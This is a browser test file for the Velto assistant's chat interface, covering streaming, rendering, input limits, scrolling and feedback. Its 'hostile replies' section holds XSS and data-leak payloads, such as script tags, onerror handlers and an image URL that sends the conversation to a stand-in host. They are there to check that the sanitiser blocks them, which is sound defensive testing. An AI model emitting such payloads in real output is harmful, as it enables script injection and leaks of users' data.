// The chat view in headless chromium with the shared fake bridge: welcome, turns, streaming,
// failures, the composer's limits, hostile replies, the kept list, scrolling and the rating.
//   node --test chat.test.mjs  (VELTO_PAGE_DIST, VELTO_FEEDBACK_PAGE_DIST: a page built with
//   VELTO_FEEDBACK_URL=http://feedback.velto.test, VELTO_SCREENSHOTS)
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { liveCharts } from './live_charts.mjs';
import { WAIT, openPage, pageUrl, shot, signedIn, useFeedbackPage, usePage } from './page_harness.mjs';

// Every turn waits until the test ends it: window.__turns holds { args, resolve, reject }.
const TABLE = `{
  mcp_connect_auto: { success: false, message: 'no server' },
  azure_api_get_usage_stats: { userId: 'u1', tokensUsed: 10, tokenLimit: 100, remainingTokens: 90, usagePercentage: 10 },
  chat_send_message: (args) => new Promise((resolve, reject) => {
    (window.__turns ??= []).push({ args, resolve, reject });
  }),
}`;
const CLAIMS = { sub: 's7', oid: 'user-7', name: 'ada <b>lovelace</b>', preferred_username: 'ada@example.test' };

usePage({ permissions: ['clipboard-read', 'clipboard-write'] });
// The page built with the feedback address, in a chromium that maps its host to the fake deployment.
const feedbackPage = useFeedbackPage();
const feedbackTarget = feedbackPage.target;

async function openChat({ target, width, height } = {}) {
  const opened = await openPage(TABLE, { target, width, height });
  await signedIn(opened.page, CLAIMS);
  await opened.page.waitForFunction(() => document.getElementById('assistant-input'), null, WAIT);
  return opened;
}

const turns = (page) => page.evaluate(() => (window.__turns ?? []).length);
const emit = (page, event, payload) => page.evaluate(([e, p]) => window.__fake.emit(e, p), [event, payload]);
const finish = (page, answer) => page.evaluate((a) => window.__turns.at(-1).resolve(a), answer);
const fail = (page, text) => page.evaluate((t) => window.__turns.at(-1).reject(t), text);
const nextFrame = (page) => page.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0))));
const answerOf = (content) => ({ success: true, content, tokens: { input_tokens: 5, output_tokens: 7, total_tokens: 12 }, iterations: 1 });

async function send(page, text) {
  const before = await turns(page);
  await page.fill('#assistant-input', text);
  await page.press('#assistant-input', 'Enter');
  await page.waitForFunction((n) => (window.__turns ?? []).length > n, before, WAIT);
}

async function turn(page, text, reply) {
  await send(page, text);
  await emit(page, 'azure-chat-stream-chunk', reply);
  await finish(page, answerOf(reply));
  await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);
  await nextFrame(page);
}

describe('welcome', () => {
  it('shows the greeting as text with the name bold, the input and a closed tools panel that opens and closes', async () => {
    const { page, logs } = await openChat();
    const container = page.locator('#home-assistant-interface .pavin-chat-container');
    assert.equal(await container.getAttribute('class'), 'pavin-chat-container welcome-mode');
    assert.equal(await page.locator('#greeting-text strong.user-name').textContent(), 'ada');
    assert.equal(await page.locator('#greeting-text b').count(), 0);
    // The name is set in the title's own size, inline with the phrase.
    assert.deepEqual(await page.evaluate(() => {
      const title = getComputedStyle(document.getElementById('greeting-text'));
      const name = getComputedStyle(document.querySelector('#greeting-text strong.user-name'));
      return [name.fontSize === title.fontSize, name.paddingLeft];
    }), [true, '0px']);
    assert.equal(await page.locator('#metaballs-container canvas').count(), 1);
    const input = page.locator('#assistant-input');
    assert.equal(await input.getAttribute('placeholder'), 'Ask Velto...');
    assert.equal(await input.getAttribute('maxlength'), '8000');
    assert.equal(Math.round((await input.boundingBox()).height), 100);
    assert.equal(await page.locator('#tools-dropdown-content').innerText(), 'Loading tools...');
    assert.ok(Math.round((await page.locator('.pavin-input-section').boundingBox()).width) <= 700);
    await shot(page, 'chat-welcome.png');

    await page.click('#pavin-tools-btn-input');
    await page.locator('#pavin-tools-dropdown.active .tools-overview h3.tools-overview-title').waitFor(WAIT);
    const overview = await page.locator('.tools-overview').innerText();
    assert.match(overview, /follow\u2011ups/);
    assert.match(overview, /result\u2014less fiddling/);
    assert.equal(await page.locator('.tools-overview-list li strong').count(), 5);
    await shot(page, 'chat-tools-panel.png');
    // The open panel covers the small welcome area; the click lands on the area itself.
    await page.locator('#greeting-text').dispatchEvent('click');
    assert.equal(await page.locator('#pavin-tools-dropdown.active').count(), 0);
    await page.click('#pavin-tools-btn-input');
    await page.locator('#pavin-tools-dropdown.active .tools-overview').waitFor(WAIT);
    assert.equal(await page.locator('.tools-overview-list li').count(), 5);
    assert.deepEqual(logs.filter((l) => /Content Security Policy|Refused to|pageerror/i.test(l)), []);
    await page.close();
  });
});

describe('turns', () => {
  it('listens before sending; keeps one thinking phrase through tools; streams; finishes with the rating button', async () => {
    const { page, logs } = await openChat();
    await send(page, '  list the parts  ');
    const calls = await page.evaluate(() => window.__fake.calls.map((c) => c.command));
    const sendAt = calls.indexOf('chat_send_message');
    const listens = calls.map((c, i) => (c === 'plugin:event|listen' ? i : -1)).filter((i) => i >= 0);
    assert.ok(listens.filter((i) => i < sendAt).length >= 2, calls.join(','));
    const args = await page.evaluate(() => window.__turns[0].args);
    assert.equal(args.message, 'list the parts');
    assert.equal(args.maxIterations, 15);
    assert.match(args.userId, /^session_\d+_[0-9a-z]{1,9}$/);

    await page.locator('.pavin-chat-container.chat-mode').waitFor(WAIT);
    assert.equal(await page.locator('.pavin-welcome-state').count(), 0);
    assert.equal(await page.locator('#metaballs-container').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), true);
    assert.equal(await page.locator('#assistant-send-btn .pavin-spinner').count(), 1);
    const line = page.locator('.assistant-message .streaming-indicator .pavin-tool-inline-running.text-shimmer');
    await line.waitFor(WAIT);
    const phrase = await line.textContent();
    assert.ok(['Thinking...', 'Working...', 'Processing...', 'Calculating...', 'Analyzing...', 'Discombobulating...',
      'Contemplating...', 'Ruminating...', 'Cogitating...', 'Pondering...'].includes(phrase));
    assert.equal(await line.evaluate((e) => e.style.getPropertyValue('--spread')), `${2 * phrase.length}px`);
    await emit(page, 'chat-stream', { type: 'tool_call', tool_name: 'cad_ListComponents', tool_call_id: 'call_1' });
    await emit(page, 'chat-stream', { type: 'tool_result', tool_call_id: 'call_1', result: { components: 3 } });
    await nextFrame(page);
    assert.equal(await line.textContent(), phrase);
    assert.doesNotMatch(await page.locator('#pavin-messages-area').innerText(), /cad_ListComponents/);

    await emit(page, 'azure-chat-stream-chunk', 'Here are ');
    await page.waitForFunction(() => !document.querySelector('.streaming-indicator'), null, WAIT);
    await emit(page, 'azure-chat-stream-chunk', 'the parts');
    await page.waitForFunction(() => document.querySelector('.assistant-message .message-content.streaming')?.innerText.includes('Here are the parts'), null, WAIT);
    assert.equal(await page.locator('.rate-reply-btn').count(), 0);
    await finish(page, answerOf('Three parts:\n\n```js\nconst parts = 3;\n```'));
    await page.locator('.rate-reply-btn').waitFor(WAIT);
    assert.equal(await page.locator('.message-content.streaming').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), false);
    assert.equal(await page.locator('#assistant-send-btn i.fa-paper-plane').count(), 1);
    const record = await page.evaluate(() => window.app.assistantInterface.messages[1]);
    assert.deepEqual(record.toolCalls, [{ id: 'call_1', name: 'cad_ListComponents', status: 'completed', result: { components: 3 } }]);
    assert.equal(record.thinkingPhrase, undefined);
    assert.equal(await page.locator('pre.has-copy code.hljs.language-js').count(), 1);
    await page.waitForFunction(() => document.activeElement?.id === 'assistant-input', null, WAIT);
    await shot(page, 'chat-reply-code.png');
    assert.ok(!logs.some((l) => l.startsWith('pageerror')), logs.join('\n'));
    await page.close();
  });

  it('a failed turn keeps the placeholder, adds the error entry without a rating and re-enables the input', async () => {
    const { page } = await openChat();
    await send(page, 'do it');
    await emit(page, 'azure-chat-stream-chunk', 'partial');
    await fail(page, 'Max iterations (15) reached without final answer');
    await page.waitForFunction(() => document.querySelectorAll('.assistant-message').length === 2, null, WAIT);
    const texts = await page.locator('.assistant-message .message-content').allInnerTexts();
    assert.deepEqual(texts.map((t) => t.trim()), ['partial', 'Error: Max iterations (15) reached without final answer']);
    assert.equal(await page.locator('.rate-reply-btn').count(), 0);
    assert.equal(await page.locator('.streaming-indicator').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), false);
    await page.close();
  });

  it('blank input sends nothing; the counter and send button follow the limit; Shift+Enter adds a line; the box grows to 200 px', async () => {
    const { page } = await openChat();
    await page.fill('#assistant-input', '   ');
    await page.press('#assistant-input', 'Enter');
    await page.click('#assistant-send-btn');
    assert.equal(await turns(page), 0);
    const setText = (n) => page.evaluate((count) => {
      const input = document.getElementById('assistant-input');
      input.value = 'x'.repeat(count);
      input.dispatchEvent(new Event('input', { bubbles: true }));
    }, n);
    const state = () => page.evaluate(() => ({
      visible: document.getElementById('pavin-char-counter').classList.contains('visible'),
      text: document.getElementById('char-count').textContent,
      title: document.getElementById('assistant-send-btn').title,
      disabled: document.getElementById('assistant-send-btn').disabled,
    }));
    await setText(7979);
    assert.deepEqual({ ...(await state()), text: undefined }, { visible: false, text: undefined, title: 'Send message', disabled: false });
    await setText(7980);
    assert.deepEqual(await state(), { visible: true, text: '20 characters left', title: '20 characters remaining', disabled: false });
    await setText(8000);
    assert.deepEqual(await state(), { visible: true, text: '0 characters left', title: 'Message too long', disabled: true });
    await page.press('#assistant-input', 'Enter');
    await page.waitForFunction(() => (window.__turns ?? []).length === 1, null, WAIT);
    assert.equal((await page.evaluate(() => window.__turns[0].args.message)).length, 8000);
    assert.equal(await page.inputValue('#assistant-input'), '');
    assert.equal((await state()).visible, false);
    assert.equal(Math.round((await page.locator('#assistant-input').boundingBox()).height), 100);
    await finish(page, answerOf('ok'));
    await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);

    await page.click('#assistant-input');
    await page.keyboard.type('one');
    await page.keyboard.press('Shift+Enter');
    await page.keyboard.type('two');
    assert.equal(await page.inputValue('#assistant-input'), 'one\ntwo');
    assert.equal(await turns(page), 1);
    for (let i = 0; i < 12; i += 1) await page.keyboard.press('Shift+Enter');
    const box = page.locator('#assistant-input');
    await page.waitForFunction(() => document.getElementById('assistant-input').getBoundingClientRect().height >= 199, null, WAIT);
    assert.equal(Math.round((await box.boundingBox()).height), 200);
    assert.ok(await box.evaluate((e) => e.scrollHeight > e.clientHeight));
    assert.equal(await page.locator('#assistant-send-btn').evaluate((e) => e.style.bottom), '12px');
    await page.close();
  });
});

describe('hostile replies', () => {
  const hostile = [
    ['script element', '<script>window.__pwned = 1</script>hi'],
    ['event attribute', '<img src="x" onerror="window.__pwned = 1">'],
    ['foreign image', '![secret](http://leak.example.invalid/c?q=conversation)'],
    ['javascript link', '[click](javascript:window.__pwned=1)'],
    ['iframe', '<iframe src="http://leak.example.invalid/frame"></iframe>'],
    ['style', '<style>body{background:url(http://leak.example.invalid/s)}</style><p style="background:url(http://leak.example.invalid/p)">x</p>'],
    ['form', '<form action="http://leak.example.invalid/f"><input name="q" value="v"><button>go</button></form>'],
    ['object and embed', '<object data="http://leak.example.invalid/o"></object><embed src="http://leak.example.invalid/e">'],
    ['id clobbering', '<div id="assistant-input">fake</div><a id="char-count" name="char-count">x</a>'],
    ['svg', '<svg><image href="http://leak.example.invalid/svg"/></svg>'],
    ['table cell markup', '```table\n{"headers":["<img src=http://leak.example.invalid/t>"],"rows":[["<b>x</b>"]]}\n```'],
  ];

  it('none of them runs code, loads anything foreign, or adds active elements', async () => {
    const { page, requests } = await openChat();
    for (const [, reply] of hostile) await turn(page, 'q', reply);
    await page.waitForTimeout(200);
    assert.equal(await page.evaluate(() => window.__pwned), undefined);
    const area = page.locator('#pavin-messages-area');
    for (const selector of ['script', 'style', 'iframe', 'object', 'embed', 'form', 'input', 'svg', '[style*="url"]',
      '.message-content [id]', '.message-content [name]', 'a[href^="javascript"]']) {
      assert.equal(await area.locator(selector).count(), 0, selector);
    }
    assert.deepEqual(requests.filter((u) => u.includes('leak.example.invalid')), []);
    // Only images of the page's own origin stay images.
    assert.deepEqual(await area.evaluate((a) => [...a.querySelectorAll('img')].filter((i) => !i.src.startsWith(location.origin))
      .map((i) => i.src)), []);
    assert.equal(await page.locator('#assistant-input').evaluate((e) => e.tagName), 'TEXTAREA');
    const link = page.locator('a.external-image-link');
    assert.equal(await link.getAttribute('href'), 'http://leak.example.invalid/c?q=conversation');
    assert.equal(await page.locator('.dynamic-table th').textContent(), '<img src=http://leak.example.invalid/t>');
    // Links open in the system browser, not in the window.
    // The sign-in opened the provider's page already.
    const opened = await page.evaluate(() => window.__fake.callsOf('plugin:shell|open').length);
    await link.click();
    await page.waitForFunction((n) => window.__fake.callsOf('plugin:shell|open').length === n + 1, opened, WAIT);
    await page.waitForTimeout(200);
    assert.deepEqual(await page.evaluate((n) => window.__fake.callsOf('plugin:shell|open').slice(n).map((c) => c.args.path), opened),
      ['http://leak.example.invalid/c?q=conversation']);
    assert.ok(page.url().startsWith(pageUrl()));
    await page.close();
  });
});

describe('the kept list', () => {
  const chart = (title) => '```chart\n' + JSON.stringify({ chart_type: 'bar', title, labels: ['a', 'b'],
    datasets: [{ label: 'n', data: [1, 2] }] }) + '\n```';
  const table = '```table\n{"title":"Parts","headers":["Part","Qty"],"rows":[["Bolt",4],["Nut",8]]}\n```';
  async function sameAsFullRender(page, label) {
    await nextFrame(page);
    const same = await page.evaluate(() => {
      const view = window.app.assistantInterface;
      const norm = (root) => {
        const copy = root.cloneNode(true);
        for (const canvas of copy.querySelectorAll('canvas')) {
          canvas.removeAttribute('style');
          canvas.removeAttribute('width');
          canvas.removeAttribute('height');
          canvas.classList.remove('chart-needs-init');
          if (!canvas.getAttribute('class')) canvas.removeAttribute('class');
        }
        return copy.innerHTML;
      };
      const fresh = document.createElement('div');
      fresh.append(...view.renderManager.renderList(view.messages));
      return [norm(document.getElementById('pavin-messages-area')), norm(fresh)];
    });
    assert.equal(same[0], same[1], label);
  }

  it('equals a fresh full render after every change; charts are drawn once and released when their entry goes', async () => {
    const { page } = await openChat();
    const compare = (label) => sameAsFullRender(page, label);
    await send(page, 'first');
    await compare('placeholder');
    for (const piece of ['Intro ', 'text\n\n', chart('Load')]) {
      await emit(page, 'azure-chat-stream-chunk', piece);
      await compare(`chunk ${piece}`);
    }
    await finish(page, answerOf(`Intro text\n\n${chart('Load')}`));
    await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);
    await compare('finished');
    await page.waitForFunction(() => document.querySelector('.chart-container canvas')?.style.width, null, WAIT);
    assert.ok(await page.evaluate(() => {
      window.__canvas = document.querySelector('.chart-container canvas');
      return window.__canvas !== null;
    }));
    // The chart drawn while the reply streamed went with its canvas when the final text replaced it.
    assert.equal(await liveCharts(page), 1);
    const created = () => page.evaluate(() => window.__chartLogs);
    await page.evaluate(() => {
      window.__chartLogs = 0;
      const log = console.log;
      console.log = (...a) => { if (String(a[0]).includes('Chart created successfully')) window.__chartLogs += 1; log(...a); };
    });
    await send(page, 'second');
    await compare('second user entry');
    for (let i = 0; i < 5; i += 1) {
      await emit(page, 'azure-chat-stream-chunk', `word${i} `);
      await compare(`second chunk ${i}`);
    }
    await emit(page, 'chat-stream', { type: 'tool_call', tool_name: 'web_search', tool_call_id: 'c2' });
    await compare('tool call');
    await finish(page, answerOf(table));
    await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);
    await compare('table answer');
    await send(page, 'third');
    await fail(page, 'backend down');
    await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);
    await compare('failure');
    assert.equal(await created(), 0, 'the first reply\'s chart is not drawn again by later chunks');
    assert.equal(await page.evaluate(() => window.__canvas.isConnected), true);
    assert.equal(await page.locator('table.dynamic-table').count(), 1);
    await shot(page, 'chat-chart-table.png');
    // The console's sample reply draws its table and chart too.
    await page.evaluate(() => window.visualizationExamples.injectTestMessage(window.app.assistantInterface, 'mixed'));
    await page.waitForFunction(() => document.querySelectorAll('table.dynamic-table').length === 2, null, WAIT);
    assert.equal(await liveCharts(page), await page.locator('#pavin-messages-area canvas').count());
    await page.close();
  });

  // Every kind of block, lists and fences that go on over blank lines, a heading made by the
  // line under it, a quote continued lazily; then texts whose blocks depend on each other.
  const DOCUMENTS = [
    ['# Fixing the bracket\n\nFirst paragraph with **bold**, `code` and a [link](https://example.test/a).\nSecond line.\n\n'
      + '- one\n- two\n\n  still two\n- three\n\n1. first\n2. second\n\n'
      + '```python\ndef f(x):\n\n    return x * 2\n```\n\nSetext title\n---\n\n> quoted\ncontinued lazily\n\n'
      + '| Part | Qty |\n|---|---|\n| Bolt | 4 |\n| Nut | 8 |\n\n    indented code\n\n    more of it\n\nAfter the code.\n\n'
      + '```\nno language given\n```\n***\n\nLast words ~~struck~~ and https://example.test/b.'],
    ['Text with [a reference][ref] here.\n\nMore text.\n\n[ref]: https://example.test/r\n\nAfter the definition.'],
    ['Plain start.\n\nTail <b>bold\n\nstill bold</b> and ![pic](https://other.example.invalid/x.png)\n\n<div>\n\nopen div\n\nend'],
    ['Windows lines\r\n\r\n- a\r\n- b\r\n\r\nend'],
  ];

  it('a reply patched at every length equals its full render; finished blocks keep their nodes', async () => {
    const { page } = await openChat();
    const mismatches = await page.evaluate((documents) => {
      const manager = window.app.assistantInterface.renderManager;
      const found = [];
      for (const [text] of documents) {
        const record = { role: 'assistant', content: '', isStreaming: true, queryId: 'query_1', toolCalls: [] };
        const node = manager.renderEntry(record, 1, true);
        let first = null;
        for (let length = 1; length <= text.length; length += 1) {
          record.content = text.slice(0, length);
          if (!manager.patchEntry(node, record, 1, true)) found.push(`not patched at ${length}`);
          if (node.outerHTML !== manager.renderEntry(record, 1, true).outerHTML) {
            found.push(`${JSON.stringify(text.slice(0, 20))} differs at ${length}`);
            break;
          }
          if (length === 40) first = node.querySelector('.markdown-content').firstChild;
        }
        // The finished reply, and one whose final text is not the streamed one.
        for (const [content, streaming] of [[text, false], ['Something else entirely.\n\n- x', false]]) {
          Object.assign(record, { content, isStreaming: streaming });
          manager.patchEntry(node, record, 1, true);
          if (node.outerHTML !== manager.renderEntry(record, 1, true).outerHTML) found.push(`final ${JSON.stringify(content.slice(0, 20))} differs`);
          if (content === text && text === documents[0][0] && !(first && node.contains(first))) found.push('the first block was rendered again');
        }
      }
      return found;
    }, DOCUMENTS);
    assert.deepEqual(mismatches, []);
    await page.close();
  });

  it('a reply streamed in chunks of any size equals the full render after every frame', async () => {
    const { page } = await openChat();
    let seed = 11;
    const size = () => { seed = (seed * 1103515245 + 12345) % 2147483648; return 1 + (seed % 37); };
    for (const [text] of DOCUMENTS.slice(0, 3)) {
      await send(page, 'stream');
      for (let at = 0; at < text.length;) {
        const piece = text.slice(at, at + size());
        at += piece.length;
        await emit(page, 'azure-chat-stream-chunk', piece);
        await sameAsFullRender(page, `${JSON.stringify(text.slice(0, 20))} at ${at}`);
      }
      await finish(page, answerOf(text));
      await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);
      await sameAsFullRender(page, `${JSON.stringify(text.slice(0, 20))} finished`);
    }
    // What the sanitiser takes out stays out when the reply is rendered whole.
    assert.equal(await page.locator('#pavin-messages-area img').count(), 0);
    assert.equal(await page.locator('#pavin-messages-area .external-image-link').count(), 1);
    await page.close();
  });

  it('a copy button keeps working after later messages', async () => {
    const { page } = await openChat();
    await turn(page, 'code please', '```python\nprint("hi")\n```');
    await turn(page, 'more', 'Later text');
    await turn(page, 'again', 'Even later');
    const button = page.locator('.code-copy-btn').first();
    await button.click();
    await page.waitForFunction(() => document.querySelector('.code-copy-btn').textContent === 'Copied', null, WAIT);
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), 'print("hi")');
    await page.waitForFunction(() => document.querySelector('.code-copy-btn').textContent === 'Copy', null, WAIT);
    await page.close();
  });

  it('wheeling up pauses following the stream; scrolling back to the end resumes it', async () => {
    const { page } = await openChat({ height: 600 });
    for (let i = 0; i < 4; i += 1) await turn(page, `q${i}`, `${'long line\n\n'.repeat(20)}`);
    await send(page, 'stream');
    const atEnd = () => page.evaluate(() => {
      const a = document.getElementById('pavin-messages-area');
      return a.scrollHeight - a.scrollTop - a.clientHeight <= 8;
    });
    const area = page.locator('#pavin-messages-area');
    await area.hover();
    await page.mouse.wheel(0, -400);
    await page.waitForFunction(() => window.app.assistantInterface.scrollManager.userPaused, null, WAIT);
    for (let i = 0; i < 6; i += 1) {
      await emit(page, 'azure-chat-stream-chunk', 'more text\n\n'.repeat(5));
      await page.waitForTimeout(160);
      await nextFrame(page);
    }
    assert.equal(await atEnd(), false);
    await area.evaluate((a) => { a.scrollTop = a.scrollHeight; });
    await page.waitForFunction(() => !window.app.assistantInterface.scrollManager.userPaused, null, WAIT);
    await page.waitForTimeout(160);
    await emit(page, 'azure-chat-stream-chunk', 'more text\n\n'.repeat(10));
    await nextFrame(page);
    assert.equal(await atEnd(), true);
    await page.close();
  });
});

describe('rating', () => {
  async function rate(page, { stars, tags = [], comment = '' }) {
    await page.click('.rate-reply-btn >> nth=-1');
    await page.locator('.feedback-modal-overlay.show').waitFor(WAIT);
    await page.click(`.rating-star[data-rating="${stars}"]`);
    for (const tag of tags) await page.click(`.feedback-tag[data-tag-id="${tag}"]`);
    await page.click('.feedback-btn-primary:has-text("Next")');
    if (comment) await page.fill('.feedback-comment-textarea', comment);
    await page.click('.feedback-submit-btn');
  }

  it('without a deployment address the submission shows the failure view; Try Again keeps the conversation', async () => {
    const { page } = await openChat();
    await turn(page, 'q', 'answer');
    await rate(page, { stars: 2, tags: ['slow_response'] });
    await page.locator('.feedback-error').waitFor(WAIT);
    assert.match(await page.locator('.feedback-error h3').textContent(), /Failed to submit feedback/);
    assert.match(await page.locator('.feedback-error-text').textContent(), /^Failed to submit feedback: /);
    await shot(page, 'chat-rating-failed.png');
    await page.click('.feedback-retry-btn');
    await page.locator('.feedback-error').waitFor(WAIT);
    assert.equal(await page.locator('.user-message').count(), 1);
    assert.equal(await page.evaluate(() => window.app.isInitialized), true);
    await page.close();
  });

  it('signed out: a toast and no dialog', async () => {
    const { page } = await openChat();
    await turn(page, 'q', 'answer');
    await page.evaluate(() => window.app.stateManager.setAuthState({ isAuthenticated: false, authType: 'none', user: null, features: 'none' }));
    await page.click('.rate-reply-btn');
    await page.locator('#toast-container .toast.error').waitFor(WAIT);
    assert.equal(await page.locator('#toast-container .toast.error').textContent(), 'Please sign in to submit feedback');
    assert.equal(await page.locator('.feedback-modal-overlay').count(), 0);
    await page.close();
  });

  it('through the real client to the fake deployment: the record, its JSON types, no empty comment, tags kept over Back', {
    skip: !process.env.VELTO_FEEDBACK_PAGE_DIST && 'no page built with a feedback address',
  }, async () => {
    const feedback = feedbackPage.fake;
    const { page, logs } = await openChat({ target: feedbackTarget });
    await send(page, 'export it');
    await emit(page, 'chat-stream', { type: 'tool_call', tool_name: 'cad_ExportToFormat', tool_call_id: 'x1' });
    await emit(page, 'chat-stream', { type: 'tool_result', tool_call_id: 'x1', result: 'ok' });
    await finish(page, answerOf('Exported.'));
    await page.locator('.rate-reply-btn').waitFor(WAIT);
    await page.click('.rate-reply-btn');
    await page.click('.rating-star[data-rating="1"]');
    await page.click('.feedback-tag[data-tag-id="wrong_tools"]');
    await page.click('.feedback-btn-secondary:has-text("Back")');
    await page.click('.rating-star[data-rating="5"]');
    await page.click('.feedback-tag[data-tag-id="helpful"]');
    await page.click('.feedback-btn-primary:has-text("Next")');
    await shot(page, 'chat-rating-comment.png');
    await page.click('.feedback-submit-btn');
    await page.locator('.feedback-success').waitFor(WAIT);
    await page.locator('#toast-container .toast.success:has-text("Thank you for your feedback!")').waitFor(WAIT);
    assert.equal(feedback.calls.length, 1, logs.join('\n'));
    const [call] = feedback.calls;
    assert.equal(call.path, 'feedback:submitFeedback');
    assert.equal(call.args.rating, 5);
    assert.deepEqual(call.args.selectedTags, ['wrong_tools', 'helpful']);
    assert.equal(call.args.detectedCategory, 'export');
    assert.equal(call.args.userId, 'user-7');
    assert.equal(call.args.userQuery, 'export it');
    assert.equal(call.args.systemResponse, 'Exported.');
    assert.equal(call.args.toolsUsedCount, 1);
    assert.deepEqual(JSON.parse(call.args.toolCallsJson), [{ id: 'x1', name: 'cad_ExportToFormat', status: 'completed', result: 'ok' }]);
    assert.equal('userComment' in call.args, false);
    assert.deepEqual(call.types, {
      queryId: 'string', sessionId: 'string', userId: 'string', userQuery: 'string', systemResponse: 'string',
      systemPromptVersion: 'string', modelVersion: 'string', toolCallsJson: 'string', toolsUsedCount: 'number',
      responseTimeMs: 'number', executionSuccess: 'boolean', rating: 'number', selectedTags: 'array',
      detectedCategory: 'string',
    });
    await page.locator('.feedback-modal-overlay').waitFor({ state: 'detached', ...WAIT });

    // The deployment refuses: the failure view; trying again sends the same record once more.
    feedback.mode = 'error';
    await rate(page, { stars: 3, tags: ['mostly_correct'], comment: 'a'.repeat(600) });
    await page.locator('.feedback-error').waitFor(WAIT);
    assert.equal(await page.locator('.feedback-error-text').textContent(), 'Failed to submit feedback: Feedback store unavailable');
    await shot(page, 'chat-rating-error.png');
    feedback.mode = 'success';
    await page.click('.feedback-retry-btn');
    await page.locator('.feedback-success').waitFor(WAIT);
    assert.equal(feedback.calls.length, 3);
    assert.deepEqual(feedback.calls[2].args, feedback.calls[1].args);
    assert.equal(feedback.calls[1].args.userComment.length, 500);
    assert.equal(await page.locator('.user-message').count(), 1);
    await page.close();
  });
});
